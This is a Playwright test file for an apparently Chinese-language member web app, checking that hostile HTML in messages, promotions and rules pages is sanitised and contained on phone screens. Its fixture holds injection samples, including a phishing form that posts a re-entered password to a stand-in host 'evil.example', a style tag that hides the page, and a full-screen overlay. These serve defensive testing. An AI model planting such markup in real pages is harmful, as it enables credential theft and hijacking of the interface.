import { expect, test, type APIRequestContext, type Page } from '@playwright/test'
import { standin, urls } from '../standin.ts'
import { expectScreenWide, expectTapsLandOnTheApp, PUSHED, WIDE } from '../server-html.ts'
import { openAs, quietNotices, zh } from './member.ts'
import { barTitle } from '../queries.ts'
import { recordRows } from './queries.ts'

// What a hostile or careless editor puts into a message or a promotion's description.
const HOSTILE = [
  '<style>body{display:none}</style>',
  '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:rgba(200,0,0,.6)">盖住全屏</div>',
  '<form action="https://evil.example/steal"><input name="pwd" placeholder="请再次输入密码"><button>提交</button></form>',
  '<table width="2000"><tr><td>宽表格的第一格</td><td>第二格</td></tr></table>',
  '<img src="/static/img/home/banner1.png" width="3000" alt="宽图">',
  '<p>正文还在</p>',
].join('')

/** Opens the first received message, its content replaced by `html`. */
async function openMessage(page: Page, request: APIRequestContext, html: string) {
  // The ending (\?|$) accepts the address with or without a query, but not a longer path that
  // merely starts the same.
  await page.route(/\/ml\/api\/member\/message\/list(\?|$)/, async (route) => {
    const res = await route.fetch()
    const body = (await res.json()) as { data: { data: { content: string }[] } }
    body.data.data[0].content = html
    // Passing the fetched response keeps its status and headers, so only the body differs from a
    // real answer.
    await route.fulfill({ response: res, json: body })
  })
  await openAs(page, request, 'player01', '/Member/Message')
  await recordRows(page).first().click()
}

test.beforeEach(async ({ request }) => {
  await standin.reset(request)
})

test('a hostile message shows its text inside the message box and leaves the app usable', async ({
  page,
  request,
}) => {
  await openMessage(page, request, HOSTILE)

  const box = page.locator('.message__content')
  await expect(box.getByText('正文还在')).toBeVisible()
  // Had the message's style element taken effect, body{display:none} would have hidden the whole
  // app, the title included.
  await expect(barTitle(page)).toBeVisible()
  await expect(box.locator('form')).toHaveCount(0)
  await expect(box.locator('style')).toHaveCount(0)
  // The layer stays inside the box instead of covering the screen.
  const layer = await box.getByText('盖住全屏').boundingBox()
  const frame = await box.boundingBox()
  // The layer asks for position:fixed at 0,0. Tied to the screen, it would start above and left of
  // the box, so comparing the top and left edges is enough to tell.
  expect(layer!.y).toBeGreaterThanOrEqual(frame!.y)
  expect(layer!.x).toBeGreaterThanOrEqual(frame!.x)
  // The table scrolls in its own box and the picture shrinks; the box keeps the popup's width.
  const widths = await box.evaluate((el) => ({
    box: el.getBoundingClientRect().width,
    content: el.scrollWidth,
    picture: el.querySelector('img')!.getBoundingClientRect().width,
  }))
  // scrollWidth is a whole number while the measured box width may be fractional. A box of 300.6
  // px can report a content width of 301, hence the rounding up.
  expect(widths.content).toBeLessThanOrEqual(Math.ceil(widths.box))
  expect(widths.picture).toBeLessThanOrEqual(widths.box)

  // Nothing lies over the popup's own button, nor over the page once it is closed.
  await page.getByRole('button', { name: zh('m.mail.know') }).click()
  await expect(box).toBeHidden()
  // Playwright clicks only where the target itself receives the pointer, so a layer left over the
  // page would make this click time out.
  await page.getByRole('tab', { name: zh('m.mail.read') }).click()
  await expect(page.getByRole('tab', { name: zh('m.mail.read') })).toHaveAttribute('aria-selected', 'true')
})

test('a hostile promotion description keeps the page the screen width and the tab bar in reach', async ({
  page,
  request,
}) => {
  await quietNotices(request)
  await page.route(/\/ml\/api\/activity\/1(\?|$)/, (route) =>
    route.fulfill({ contentType: 'text/html; charset=utf-8', body: HOSTILE }),
  )
  await page.goto(`${urls.multilingual}#/Main/activity/1`)
  await expect(page.getByText('正文还在')).toBeVisible()
  // Only presence in the document is asked of the table cell; the width check below covers the
  // layout.
  await expect(page.getByText('宽表格的第一格')).toBeAttached()
  await expectScreenWide(page)
  await page.getByRole('link', { name: zh('m.wap.my') }).click()
  await expect(page).toHaveURL(/#\/main\/center$/)
})

// The boxes of server HTML that need no message opened: page, answer, and where the HTML sits in its data.
const BOXES: [name: string, hash: string, path: RegExp, field: string[]][] = [
  ['the promotion site detail', '/Activity/1', /\/ml\/api\/act\/1(\?|$)/, ['content']],
  ['the credit rules', '/Credit/Index', /\/ml\/api\/credit\/rule(\?|$)/, ['credit_rule']],
  [
    'the level-up page',
    '/SlotLevelUp',
    /\/ml\/api\/levelup\/slot\/setting(\?|$)/,
    ['text', 'levelup_slot_activity'],
  ],
  ['the about text', '/Member/AboutDetail', /\/ml\/api\/abouts(\?|$)/, ['content']],
]

test.describe('on a 375 px phone', () => {
  test.use({ viewport: { width: 375, height: 667 } })

  for (const [name, hash, path, field] of BOXES) {
    test(`wide server HTML in ${name} wraps inside the screen, with no field and no layer`, async ({
      page,
      request,
    }) => {
      await page.route(path, async (route) => {
        const res = await route.fetch()
        const body = (await res.json()) as { data: Record<string, unknown> }
        const last = field.length - 1
        // Walks to the object that holds the last key. For ['text', 'levelup_slot_activity'] it
        // stops at data.text, whose levelup_slot_activity is then replaced; for ['content'] the
        // slice is empty and the holder is data itself.
        const holder = field.slice(0, last).reduce((at, key) => at[key] as Record<string, unknown>, body.data)
        holder[field[last]] = WIDE
        await route.fulfill({ response: res, json: body })
      })
      await openAs(page, request, 'player01', hash)
      await expectTapsLandOnTheApp(page)
      // toBeInViewport passes when any part of the text is on the screen, so the width check that
      // follows is still needed.
      for (const text of PUSHED) await expect(page.getByText(text)).toBeInViewport()
      await expectScreenWide(page)
      // The prompt must survive as plain text, while the field and the button looked for next must
      // be gone.
      await expect(page.getByText('请再次输入密码')).toBeVisible()
      await expect(page.getByPlaceholder('登录密码')).toHaveCount(0)
      await expect(page.getByRole('button', { name: '验证身份' })).toHaveCount(0)
    })
  }

  test('a wide message wraps inside the message box, with no field and no layer', async ({
    page,
    request,
  }) => {
    await openMessage(page, request, WIDE)
    const box = page.locator('.message__content')
    await expect(box.getByText('内边距')).toBeVisible()
    await expectTapsLandOnTheApp(page)
    for (const text of PUSHED) await expect(box.getByText(text)).toBeInViewport()
    await expect(box.getByPlaceholder('登录密码')).toHaveCount(0)
    // clientWidth and scrollWidth are both whole numbers, so this comparison needs no rounding
    // allowance.
    const widths = await box.evaluate((el) => ({ box: el.clientWidth, content: el.scrollWidth }))
    expect(widths.content).toBeLessThanOrEqual(widths.box)
  })
})
